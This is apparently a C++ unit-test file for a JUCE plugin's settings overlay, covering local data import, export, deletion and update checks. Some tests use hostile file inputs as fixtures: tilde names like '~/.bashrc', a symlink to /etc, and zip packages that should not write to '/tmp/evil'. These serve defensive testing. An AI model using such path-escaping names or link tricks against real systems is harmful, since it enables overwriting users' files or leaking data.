/** Names that JUCE would take for the home folder, in the data folder and in
    ".old": the view's import copies and gathers them as plain files, and
    the sandbox home stays byte-identical. */
TEST_F (LocalDataViewTest, TildeNamesAreGatheredAsPlainFilesAndTheHomeStaysAsItWas)
{
    // JUCE expands a path that begins with a tilde to the home folder, so the files are created
    // through the helper that joins names literally.
    const auto plain = [] (const juce::File& root, const char* path, const char* text)
    {
        const auto file = LocalDataFileSystem::plainPath (root, path);
        ASSERT_TRUE (file.getParentDirectory().createDirectory());
        ASSERT_TRUE (file.replaceWithText (text));
    };
    // This is the file that an expanded "~/.bashrc" would hit. The folder named "~" in ".old"
    // holds a file of the same name with other contents, so a mix-up would show in the home
    // snapshot.
    localdata::writeText (home.home().getChildFile (".bashrc"), "the user's own");
    plain (home.dataFolder(), "~x", "data");
    plain (home.dataFolder(), "sub/~", "data");
    plain (old(), "~/.bashrc", "earlier");
    plain (old(), "sub/~name", "earlier");
    const auto zip = home.home().getParentDirectory().getChildFile ("backup.zip");
    ASSERT_TRUE (LocalDataPackage (home.dataFolder()).exportTo (zip).succeeded());
    const auto homeBefore = localdata::snapshot (home.home());
    // The replaced data makes up the base, and the three entries known only to the earlier ".old"
    // are added. "sub" is in both trees and needs no line of its own.
    auto expectedOld = localdata::snapshot (home.dataFolder());
    expectedOld["~"] = "<dir>";
    expectedOld["~/.bashrc"] = "earlier";
    expectedOld["sub/~name"] = "earlier";

    services.fileDialogs.answer = zip;
    clickFor (overlay->importButton);

    EXPECT_EQ (boxes.boxes.back().title, "Local data import complete") << boxes.boxes.back().message;
    EXPECT_EQ (localdata::snapshot (home.home()), homeBefore);
    EXPECT_EQ (localdata::snapshot (old()), expectedOld);
    EXPECT_FALSE (old().getSiblingFile ("Quillon Brae Labs.old.keep").exists());
}

/** A file in the earlier ".old" whose name is not UTF-8 text cannot be kept
    aside by the import: the import stops before it starts, and the file
    stays where it was. */
TEST_F (LocalDataViewTest, AnEarlierOldHoldingANameThatIsNotUtf8StopsTheImportAndStays)
{
    const auto zip = home.home().getParentDirectory().getChildFile ("backup.zip");
    ASSERT_TRUE (LocalDataPackage (home.dataFolder()).exportTo (zip).succeeded());
    localdata::writeText (old().getChildFile ("sub/kept"), "earlier");
    // 0xC3 announces a two-byte UTF-8 character, but the name ends there. The path stays a
    // std::string and goes to the system calls directly, so the bytes reach the disk unchanged.
    const auto bad = old().getChildFile ("sub").getFullPathName().toStdString() + "/bad\xc3";
    const int fd = ::open (bad.c_str(), O_CREAT | O_WRONLY, 0644);
    ASSERT_GE (fd, 0);
    ::close (fd);
    const auto dataBefore = localdata::snapshot (home.dataFolder());

    services.fileDialogs.answer = zip;
    clickFor (overlay->importButton);

    EXPECT_EQ (boxes.boxes.back().title, "Local data import failed");
    // The message has to give the cause, since the user can solve this by dealing with the file in
    // ".old".
    EXPECT_TRUE (boxes.boxes.back().message.contains ("could not be kept")) << boxes.boxes.back().message;
    EXPECT_EQ (localdata::snapshot (home.dataFolder()), dataBefore);
    struct stat info {};
    // Looked up by its raw bytes: a check through a JUCE path might ask for a different name.
    EXPECT_EQ (::lstat (bad.c_str(), &info), 0);
    EXPECT_EQ (old().getChildFile ("sub/kept").loadFileAsString(), "earlier");
    ::unlink (bad.c_str());
}

/** A data folder reached through a link, with a link inside: the export
    says what it left out, the import keeps the link and names the ".old"
    beside the folder it points to. */
TEST_F (LocalDataViewTest, ALinkedDataFolderIsExportedAndImportedThroughTheLink)
{
    const auto real = home.home().getChildFile ("synced");
    // The real folder moves away first, which frees its path for the link. The overlay was built
    // before that and keeps using the old path.
    ASSERT_TRUE (home.dataFolder().moveFileTo (real));
    ASSERT_EQ (::symlink (real.getFullPathName().toRawUTF8(), home.dataFolder().getFullPathName().toRawUTF8()), 0);
    // A link to a folder outside the data: following it would pull foreign files into the package.
    ASSERT_EQ (::symlink ("/etc", real.getChildFile ("etc").getFullPathName().toRawUTF8()), 0);

    const auto zip = home.home().getChildFile ("backup.zip");
    services.fileDialogs.answer = zip;
    clickFor (overlay->exportButton);
    EXPECT_EQ (boxes.boxes.back().title, "Local data export complete");
    // The one entry left out is the link just made. The link that leads to the data folder itself
    // is followed and not counted.
    EXPECT_EQ (boxes.boxes.back().message, "The local data package has been exported. 1 entry of the folder was left "
                                           "out: a package holds regular files only, not symbolic links or special files.");

    clickFor (overlay->importButton);
    EXPECT_EQ (boxes.boxes.back().title, "Local data import complete");
    // The replaced data lies beside the real folder, as "synced.old", and not beside the link, so
    // the message has to name that place.
    EXPECT_TRUE (boxes.boxes.back().message.contains ("\"" + real.getFullPathName() + ".old\""))
        << boxes.boxes.back().message;
    // The import must swap the folder behind the link. Replacing the link with a plain folder
    // would cut the connection to the place it points to.
    EXPECT_EQ (LocalDataFileSystem::system().kindOf (home.dataFolder()), LocalDataFileSystem::Kind::link);
    EXPECT_EQ (home.dataFolder().getNativeLinkedTarget(), real.getFullPathName());
    EXPECT_EQ (real.getChildFile ("sub/x").loadFileAsString(), "preset bytes");
    EXPECT_EQ (real.getSiblingFile ("synced.old").getChildFile ("sub/x").loadFileAsString(), "preset bytes");
}

TEST_F (LocalDataViewTest, HostilePackagesAreRefusedAndChangeNothing)
{
    // Gives ".old" some contents, so a refused package that had already touched it would show in
    // the snapshot.
    localdata::writeText (old().getChildFile ("earlier"), "kept");
    const auto appData = home.dataFolder().getParentDirectory();
    const auto before = localdata::snapshot (appData);
    const auto package = home.home().getChildFile ("hostile.zip");

    for (auto& c : localdata::hostilePackages())
    {
        SCOPED_TRACE (c.what);
        const auto bytes = c.bytes();
        ASSERT_TRUE (package.replaceWithData (bytes.getData(), bytes.getSize()));
        services.fileDialogs.answer = package;

        clickFor (overlay->importButton);

        const auto& box = boxes.boxes.back();
        // A file that cannot be unzipped gets a title of its own. The other packages in the list
        // share the title for an invalid package.
        EXPECT_EQ (box.title, c.expected == LocalDataPackage::Status::unzipFailed ? "Opening file failed"
                                                                                   : "Invalid local data package");
        EXPECT_EQ (localdata::snapshot (appData), before);
        // The snapshot covers the folder that holds the data folder; this looks at a path beyond
        // it.
        EXPECT_FALSE (juce::File ("/tmp/evil").exists());
    }

    // Depends on the order of the list: its last package is one that cannot be unzipped, and its
    // first is one that opens but is invalid.
    EXPECT_EQ (boxes.boxes.back().message, "Failed to unzip the provided file.");
    EXPECT_EQ (boxes.boxes.front().message,
               "The file doesn't appear to be a valid local data package. Only packages created via the export "
               "function can be imported.");
}

TEST_F (LocalDataViewTest, CancelledChoosersDoNothingAndExportWithoutDataSaysSo)
{
    const auto before = localdata::snapshot (home.dataFolder());
    // An empty file is how the chooser reports that the user cancelled.
    services.fileDialogs.answer = juce::File();
    overlay->importButton.triggerClick();
    overlay->exportButton.triggerClick();
    // A cancelled chooser shows no box, so the recorded titles are the sign that both clicks have
    // been handled.
    ASSERT_TRUE (pumpUntil ([&] { return services.fileDialogs.titles.size() == 2; }));
    EXPECT_TRUE (boxes.boxes.empty());
    EXPECT_EQ (localdata::snapshot (home.dataFolder()), before);

    // Without this file the folder does not count as local data, and the export stops with a
    // message.
    home.file ("global.conf").deleteFile();
    clickFor (overlay->exportButton);
    EXPECT_EQ (boxes.boxes.back().title, "Can't find local data");
    EXPECT_EQ (boxes.boxes.back().message, "Error: Invalid local data structure.");

    // Its first write under way elsewhere, which keeps its lock.
    {
        // The file is missing here too, but its lock is held. The export then reports the lock and
        // not an invalid structure, because another process may be about to write the file.
        const HeldFileLock held (home.file ("global.conf"));
        ASSERT_TRUE (held.isHeld());
        clickFor (overlay->exportButton);
    }
    EXPECT_EQ (boxes.boxes.back().title, juce::String ("Cannot export local data"));
    EXPECT_EQ (boxes.boxes.back().message,
               juce::String ("The local data could not be exported: global.conf was kept locked by another process."));
    // Still the two titles from the cancelled choosers: neither of the refused exports asked for a
    // file.
    EXPECT_EQ (services.fileDialogs.titles.size(), 2) << "refused before the chooser opens";
}

TEST_F (LocalDataViewTest, AWriteCutShortByAFullDiskIsToldAsAWriteFailure)
{
    const auto zip = home.home().getChildFile ("backup.zip");
    services.fileDialogs.answer = zip;
    // A complete package first: it gives the size for the limit below and is the existing file
    // that a failed export must not damage.
    clickFor (overlay->exportButton);
    ASSERT_EQ (boxes.boxes.back().title, "Local data export complete");
    // Covers the home folder with the package in it, so a shortened package or a leftover
    // temporary file there would show.
    const auto before = localdata::snapshot (home.home().getParentDirectory());

    // The package fits JUCE's write buffer whole: a limit below its size cuts
    // the one write that the stream's flush does not report.
    const auto cutShort = [&] (juce::Button& button, rlim_t limit)
    {
        // The limit holds until the box has appeared, because the click is carried out inside the
        // wait, and is lifted when the lambda returns.
        FullDisk disk (limit);
        clickFor (button);
    };

    // One byte less than the package needs, so the failure comes at the very end of the write. The
    // old package has to be intact afterwards.
    cutShort (overlay->exportButton, (rlim_t) zip.getSize() - 1);
    EXPECT_EQ (boxes.boxes.back().title, "Local data export failed");
    EXPECT_EQ (boxes.boxes.back().message, "The local data package could not be written to \"" + zip.getFullPathName()
                                               + "\": the disk is full or the file can't be written.");
    EXPECT_EQ (localdata::snapshot (home.home().getParentDirectory()), before);

    cutShort (overlay->importButton, 64);
    EXPECT_EQ (boxes.boxes.back().title, "Local data import failed");
    EXPECT_EQ (boxes.boxes.back().message,
               "The package could not be unpacked: the disk is full or the file can't be written. Your local data "
               "is unchanged.");
    EXPECT_EQ (localdata::snapshot (home.home().getParentDirectory()), before);
}

TEST_F (LocalDataViewTest, AChosenPathThatIsNotUtf8IsRefusedAndTold)
{
    // A folder whose name holds a lone surrogate (U+D800 in UTF-8 form, as a
    // name copied from another system may): not UTF-8 text.
    const std::string folder = home.home().getFullPathName().toStdString() + "/Ren\xed\xa0\x80 backups";
    // Made with the system call and a std::string, so the invalid bytes become the folder's name
    // as they are.
    ASSERT_EQ (::mkdir (folder.c_str(), 0755), 0);
    const auto package = folder + "/backup.zip";
    // Each of the three invalid bytes is shown as one replacement character, EF BF BD, so three of
    // them stand in the message where the folder's name has ED A0 80.
    const auto shown = home.home().getFullPathName() + "/Ren\xef\xbf\xbd\xef\xbf\xbd\xef\xbf\xbd backups/backup.zip";
    const auto before = localdata::snapshot (home.home().getParentDirectory());
    services.fileDialogs.answer = juce::File (BadUtf8::asString (package));

    clickFor (overlay->exportButton);
    EXPECT_EQ (boxes.boxes.back().title, "Local data export failed");
    EXPECT_EQ (boxes.boxes.back().message.toStdString(),
               "The chosen path \"" + shown.toStdString()
                   + "\" is not UTF-8 text, so the package was not written. Choose a path of UTF-8 text.");
    EXPECT_EQ (localdata::snapshot (home.home().getParentDirectory()), before);

    // Nothing was written into it.
    EXPECT_EQ (::access (package.c_str(), F_OK), -1);

    // A sound package at that path is not opened either.
    {
        // The export refuses the path itself, so the package is made at a plain path and then
        // renamed into the folder with raw bytes.
        const auto sound = home.home().getChildFile ("sound.zip");
        services.fileDialogs.answer = sound;
        clickFor (overlay->exportButton);
        ASSERT_EQ (::rename (sound.getFullPathName().toRawUTF8(), package.c_str()), 0);
    }
    // The package holds theme 3 and the data now theme 5. An import that went ahead would bring
    // back 3 and show in the snapshot; without this change it would go unnoticed.
    localdata::writeConf (home.file ("Solvrin.conf"), "<theme selected=\"5\"/>");
    const auto data = localdata::snapshot (home.dataFolder());
    services.fileDialogs.answer = juce::File (BadUtf8::asString (package));

    clickFor (overlay->importButton);
    EXPECT_EQ (boxes.boxes.back().title, "Local data import failed");
    EXPECT_EQ (boxes.boxes.back().message.toStdString(),
               "The chosen path \"" + shown.toStdString()
                   + "\" is not UTF-8 text, so it was not opened. Your local data is unchanged.");
    EXPECT_EQ (localdata::snapshot (home.dataFolder()), data);
    // The import moves the current data to ".old", so the absence of that folder shows that it did
    // not get that far.
    EXPECT_FALSE (old().exists());
}

TEST_F (LocalDataViewTest, TheDeleteQuestionNamesTheUserInTextThatCanBeShown)
{
    for (const auto& c : userNameCases())
    {
        SCOPED_TRACE (c.what);
        // The variable is set for one round and put back at its end, so the cases do not influence
        // each other.
        const ScopedVariable user ("USER", c.user);
        boxes.boxes.clear();
        // 0 stands for Cancel, so the data survives each round and one fixture serves all the
        // names.
        boxes.answers = { 0 };
        overlay->deleteButton.triggerClick();
        ASSERT_TRUE (pumpUntil ([&] { return !boxes.boxes.empty(); }));

        const auto& message = boxes.boxes[0].message;
        // The name comes from the environment and may hold any bytes. The message has to be valid
        // text as a whole before its wording is compared.
        EXPECT_TRUE (OutsideText::isValid (message));
        EXPECT_EQ (message.toStdString(), "You are about to delete all settings and presets associated with the user \""
                                              + c.shown + "\".\n\nDo you really want to proceed?");
        EXPECT_TRUE (home.file ("global.conf").existsAsFile());
    }
}

TEST_F (LocalDataViewTest, DeleteNeedsYesAndThenYesTotally)
{
    // The answers are button results: 1 for yes, 0 for cancel. The number of questions leaves out
    // the closing report.
    struct Case
    {
        std::vector<int> answers;
        bool deleted;
        size_t questions;
    };

    // The case that deletes comes last because the two before it need the data in place.
    for (const auto& c : { Case { { 0 }, false, 1 }, Case { { 1, 0 }, false, 2 }, Case { { 1, 1 }, true, 2 } })
    {
        boxes.boxes.clear();
        boxes.answers = c.answers;
        overlay->deleteButton.triggerClick();
        ASSERT_TRUE (pumpUntil ([&] { return boxes.boxes.size() >= c.questions; }));
        // The wait ends with the last question. Pending messages have to arrive before the counts
        // are compared, or a surplus box, or a deletion after a cancel, would be missed.
        settle();

        EXPECT_EQ (boxes.boxes[0].title, "Deletion of local data");
        EXPECT_EQ (boxes.boxes[0].buttons, juce::StringArray ("Yes", "Cancel"));
        EXPECT_EQ (boxes.boxes[0].icon, juce::MessageBoxIconType::QuestionIcon);
        EXPECT_TRUE (boxes.boxes[0].message.contains ("\"" + juce::SystemStats::getFullUserName() + "\"."));
        if (c.questions == 2)
        {
            EXPECT_EQ (boxes.boxes[1].title, "Confirm deletion of local data");
            EXPECT_EQ (boxes.boxes[1].message, "You are absolutely sure?");
            EXPECT_EQ (boxes.boxes[1].buttons, juce::StringArray ("Yes, totally!", "Cancel"));
        }

        EXPECT_EQ (home.file ("global.conf").exists(), !c.deleted);
        if (c.deleted)
        {
            // Two questions and the report.
            ASSERT_EQ (boxes.boxes.size(), 3u);
            EXPECT_EQ (boxes.boxes[2].title, "Local data deleted");
            // The report is tied to no component, so it can appear even after the overlay is gone.
            EXPECT_EQ (boxes.boxes[2].associated, nullptr);
        }
        else
        {
            EXPECT_EQ (boxes.boxes.size(), c.questions);
        }
    }
}

TEST_F (LocalDataViewTest, AnAnswerAfterTheOverlayClosedStillDeletesAndReports)
{
    boxes.answers = { 1 };
    // Keeps the reply to the second question, so the test can give it after the overlay has been
    // destroyed.
    OverlayMessageBoxes::Callback pending;
    {
        // For this block the boxes go to the lambda: the first question is answered with yes at
        // once, the second is left open. When the block ends, the fixture's recorder takes boxes
        // again.
        OverlayMessageBoxes::ScopedReplacement deferSecond (
            [&] (const juce::MessageBoxOptions& o, OverlayMessageBoxes::Callback cb)
            {
                if (o.getTitle() == "Deletion of local data")
                    cb (1);
                else
                    pending = cb;
            });
        // Called directly and not through a click, so both questions are asked while the
        // replacement is in force.
        overlay->deleteLocalData();
    }
    overlay.reset();
    ASSERT_TRUE (pending != nullptr);

    // The callback runs without its overlay, so it must not use anything the overlay owned.
    pending (1);
    EXPECT_FALSE (home.file ("global.conf").exists());
    // The two questions went to the replacement, which leaves the report as the only recorded box.
    ASSERT_EQ (boxes.boxes.size(), 1u);
    EXPECT_EQ (boxes.boxes[0].title, "Local data deleted");
}

TEST_F (LocalDataViewTest, RevealOpensTheDataFolder)
{
    // The launcher records the folder instead of opening a file manager.
    overlay->revealButton.triggerClick();
    ASSERT_TRUE (pumpUntil ([&] { return services.launcher.folders.size() == 1; }));
    EXPECT_EQ (services.launcher.folders[0], home.dataFolder().getFullPathName());
}

TEST_F (LocalDataViewTest, ReadOnlyStateIsClearedOnTheFolderAndItsFilesButNeverThroughLinks)
{
    const auto outside = home.home().getChildFile ("outside.txt");
    localdata::writeText (outside, "not ours");
    ASSERT_EQ (::symlink (outside.getFullPathName().toRawUTF8(),
                          home.file ("link.txt").getFullPathName().toRawUTF8()), 0);
    ::chmod (outside.getFullPathName().toRawUTF8(), 0444);
    ::chmod (home.file ("sub/x").getFullPathName().toRawUTF8(), 0444);
    ::chmod (home.file ("global.conf").getFullPathName().toRawUTF8(), 0444);
    ::chmod (home.dataFolder().getFullPathName().toRawUTF8(), 0555);

    // Gives the owner write permission on the folder and on files directly in it. The link among
    // those files leads outside and has to be skipped, since chmod on its path would change the
    // target.
    SettingsOverlay::makeDataFolderWritable (home.dataFolder());

    // Only the owner's write bit is checked. What happens to the other bits is left open.
    EXPECT_EQ (modeOf (home.dataFolder()) & 0200, 0200);
    EXPECT_EQ (modeOf (home.file ("global.conf")) & 0200, 0200);
    EXPECT_EQ (modeOf (home.file ("sub/x")), 0444) << "deeper files are left alone";
    EXPECT_EQ (modeOf (outside), 0444) << "a link's target is not ours";

    // The write check passes without a word.
    EXPECT_TRUE (overlay->checkWriteAccess());
    EXPECT_TRUE (boxes.boxes.empty());
    EXPECT_FALSE (home.file (".tmp").exists());
}

//==============================================================================
TEST_F (SettingsOverlayTest, EveryViewRendersAtScalesOneAndTwo)
{
    auto editor = makeEditor();
    storeConfig ("last_update_check", "version", "1.5.0");
    // 7200000 ms are two hours. Version, time and flag together make the Updates page and the menu
    // marker show an available update.
    storeConfig ("last_update_check", "time", juce::String (services.clock.now - 7200000));
    editor->updateAvailable = true;

    for (auto wrapper : { juce::AudioProcessor::wrapperType_VST3, juce::AudioProcessor::wrapperType_AAX })
        for (float s : { 1.0f, 2.0f })
        {
            auto overlay = makeOverlay (wrapper, editor.get());
            overlay->setScale (s);
            // The width is scaled first and cut to whole pixels afterwards: 460.5 gives 460 at
            // scale 1 and 921 at scale 2, not 920.
            EXPECT_EQ (overlay->getWidth(), (int) (460.5f * s));

            for (int view = 0; view < SettingsOverlay::numViews; ++view)
            {
                // The two conditions divide the work: the AAX page is drawn in the AAX wrapper and
                // the other pages in the VST3 one, so no page is drawn twice at the same scale.
                if (view == SettingsOverlay::aaxView && wrapper != juce::AudioProcessor::wrapperType_AAX)
                    continue;
                if (view != SettingsOverlay::aaxView && wrapper == juce::AudioProcessor::wrapperType_AAX)
                    continue;
                overlay->showView (view);
                // The name carries the view number and the scale in percent, for example
                // "settings_5_200.png", so no picture overwrites another.
                writeScreen (*overlay, "settings_" + juce::String (view) + "_" + juce::String ((int) (s * 100)) + ".png");
            }
        }
}

//==============================================================================
TEST_F (SettingsOverlayTest, AnEditorShowingTheFrameworkButtonsOpensTheseOverlays)
{
    SettingsOverlay::lastSelectedView = 0;
    // Torn down as a host does: the editor leaves its window before it is deleted.
    auto editorOwner = makeEditor();
    auto* editor = editorOwner.get();
    juce::DocumentWindow window ("Solvrin", juce::Colours::darkgrey, juce::DocumentWindow::closeButton, true);
    window.setContentNonOwned (editor, true);
    window.setVisible (true);
    // Declared after the window and the editor and therefore destroyed before them, also when an
    // assertion ends the test early. The content is detached first, then the window goes, then the
    // editor.
    struct Leave
    {
        juce::DocumentWindow& w;
        ~Leave() { w.setContentNonOwned (nullptr, false); }
    } leave { window };
    ASSERT_TRUE (editor->settingsButton.isVisible());
    ASSERT_TRUE (editor->helpButton.isVisible());

    editor->settingsButton.triggerClick();
    // The editor holds its open dialog through a more general pointer. The cast waits for a dialog
    // and checks its kind at the same time.
    ASSERT_TRUE (pumpUntil ([&] { return dynamic_cast<SettingsOverlay*> (editor->currentDialogOverlay) != nullptr; }));
    auto* settings = dynamic_cast<SettingsOverlay*> (editor->currentDialogOverlay);
    int entries = 0;
    for (auto& nav : settings->navButtons)
        entries += nav.isVisible() ? 1 : 0;
    // One entry less than there are views, because the AAX entry is hidden outside that wrapper.
    EXPECT_EQ (entries, 7);
    EXPECT_EQ (settings->navButtons[SettingsOverlay::localDataView].getY(), settings->navButtons[0].getY() + 3 * 23);
    EXPECT_EQ (settings->navButtons[SettingsOverlay::updatesView].getY(), settings->navButtons[0].getY() + 4 * 23);

    // A scale chosen in the overlay reaches the editor through its action.
    settings->scale125Toggle.triggerClick();
    ASSERT_TRUE (Await::equals ("the editor's scale", [&] { return editor->scale; }, 1.25f));

    editor->helpButton.triggerClick();
    ASSERT_TRUE (Await::until ("the help overlay", [&] { return editor->helpOverlay != nullptr; }));
    auto* help = editor->helpOverlay;
    // Stops the overlay's own ticks, so the test decides with its call below when the pointer is
    // looked at. The help areas are still updated by the editor.
    help->stopTimer();
    // The window manager resizes the window to the new scale on its own time,
    // and the editor lays itself out again each time; the help areas follow
    // on the editor's next tick.
    ASSERT_TRUE (Await::until (
        "the help areas over the toolbar as it is laid out",
        [&]
        {
            // All three have to hold in the same moment. During a resize the areas may still have
            // the old layout while the editor already has the new one.
            return help->getNumHelpAreas() == 5 && help->getHelpArea (3).area == editor->settingsButton.getBounds()
                   && help->getBounds() == editor->getLocalBounds();
        },
        [&]
        {
            // This text is built when the wait fails, when there may be fewer than four areas. The
            // check keeps it from reading past them.
            const auto fourth = help->getNumHelpAreas() > 3 ? help->getHelpArea (3).area : juce::Rectangle<int>();
            return juce::String (help->getNumHelpAreas()) + " areas, the fourth at " + Await::describe (fourth)
                   + ", the settings button at "
                   + Await::describe (editor->settingsButton.getBounds()) + ", the overlay at "
                   + Await::describe (help->getBounds()) + " in the editor at " + Await::describe (editor->getLocalBounds());
        }));
    EXPECT_EQ (help->getHelpArea (3).helpId, "settings");

    DynamicHelpOverlay::TickInput in;
    // The overlay covers the editor exactly, as the wait above made sure, so the editor's
    // coordinates serve as the overlay's.
    in.mouse = editor->settingsButton.getBounds().getCentre();
    help->tick (in);
    EXPECT_TRUE (help->tip.isVisible());
    EXPECT_EQ (help->tip.title, "Settings");
    writeScreen (help->tip, "help_tip_125.png");

    // The same button closes the overlay again. The pointer kept in this test is not to be used
    // afterwards.
    editor->helpButton.triggerClick();
    ASSERT_TRUE (pumpUntil ([&] { return editor->helpOverlay == nullptr; }));
}

TEST_F (SettingsOverlayTest, HelpBubbleRendersAtScalesOneAndTwo)
{
    for (float s : { 1.0f, 2.0f })
    {
        DynamicHelpOverlay help;
        // The timer is stopped before the areas are added, so the tip appears through the calls
        // below and not through a tick at the real pointer position.
        help.stopTimer();
        help.setBounds (0, 0, 900, 500);
        help.setScale (s);
        // A fixed screen area, so the place of the tip does not depend on the display on which the
        // test runs.
        help.tip.screensForTesting = juce::RectangleList<int> (juce::Rectangle<int> (0, 0, 1280, 1024));
        help.addHelpArea ({ 400, 100, 60, 60 }, "knob_depth", 0, -1);
        help.addHelpArea ({ 100, 300, 60, 60 }, "undoRedo", 3, -1);

        DynamicHelpOverlay::TickInput in;
        // Inside the first area, which runs from 400 to 460 across and from 100 to 160 down.
        in.mouse = { 420, 120 };
        help.tick (in);
        ASSERT_TRUE (help.tip.isVisible());
        // The scaled width is rounded to the nearest pixel by adding one half before floor. The
        // margin is added on both sides and is taken as the tip reports it.
        EXPECT_EQ (help.tip.getWidth(), (int) std::floor (help.tip.maxWidth * s + 0.5f) + 2 * help.tip.getMargin());
        writeScreen (help.tip, "help_tip_below_" + juce::String ((int) (s * 100)) + ".png");

        in.mouse = { 120, 320 };
        // The pointer goes straight from one area to the other, and a single tick has to replace
        // the contents of the tip that is already visible.
        help.tick (in);
        EXPECT_EQ (help.tip.title, "Undo/Redo");
        writeScreen (help.tip, "help_tip_right_" + juce::String ((int) (s * 100)) + ".png");
    }
}

TEST_F (SettingsOverlayTest, TheEditorsLookupOutcomeReachesTheOpenOverlay)
{
    auto& server = UpdateServiceLoopback::server();
    // Checked before any lookup, so the test stops here rather than send a request to the real
    // service.
    ASSERT_TRUE (UpdateServiceLoopback::inForce());
    server.reset();
    auto editor = makeEditor();
    auto overlay = makeOverlay (juce::AudioProcessor::wrapperType_VST3, editor.get());
    // The end of the transfer alone is not enough: the state has to have left "searching" too,
    // since the texts checked next depend on the evaluated reply.
    auto lookupOver = [&] { return pumpUntil ([&] { return !editor->asyncUrl.isFetching()
                                                           && editor->getUpdateLookupState()
                                                                  != QuillonBraeLabsEditor::UpdateLookup::searching; }); };

    server.setReply ("/api/version.php", LoopbackHttpServer::Reply::text ("", 404));
    // The recorder and not the editor receives this overlay's action strings, so the click changes
    // the text but starts no lookup. The test starts the lookup itself.
    overlay->checkUpdateButton.triggerClick();
    EXPECT_TRUE (pumpUntil ([&] { return overlay->updateStatusText.getText() == "Searching..."; }));
    editor->checkProductUpdateExists (true); // what the editor does on "infoOverlay_checkForUpdate"
    ASSERT_TRUE (lookupOver());
    EXPECT_EQ (overlay->updateStatusText.getText(), "Can't check update, http error status: 404\n");
    // A failed lookup says nothing about a new version, so the marker stays hidden.
    EXPECT_FALSE (overlay->updatesMarker.isVisible());

    server.setReply ("/api/version.php", LoopbackHttpServer::Reply::text ("1.5.0"));
    editor->checkProductUpdateExists (true);
    ASSERT_TRUE (lookupOver());
    EXPECT_EQ (overlay->updateStatusText.getText(), "A product update is available!\nPlease download version 1.5.0");
    // The test does not refresh the markers itself: the editor's lookup has to pass its outcome on
    // to the open overlay.
    EXPECT_TRUE (overlay->updatesMarker.isVisible());

    // Closed before the next lookup starts, so its outcome arrives when there is no overlay to
    // tell. The lookup has to finish all the same.
    overlay.reset();
    server.setReply ("/api/version.php", LoopbackHttpServer::Reply::text ("1.4.0"));
    editor->checkProductUpdateExists (true);
    ASSERT_TRUE (lookupOver()) << "a closed overlay no longer listens";
    // The server is shared with other tests and would otherwise keep the last reply set here.
    server.reset();
}
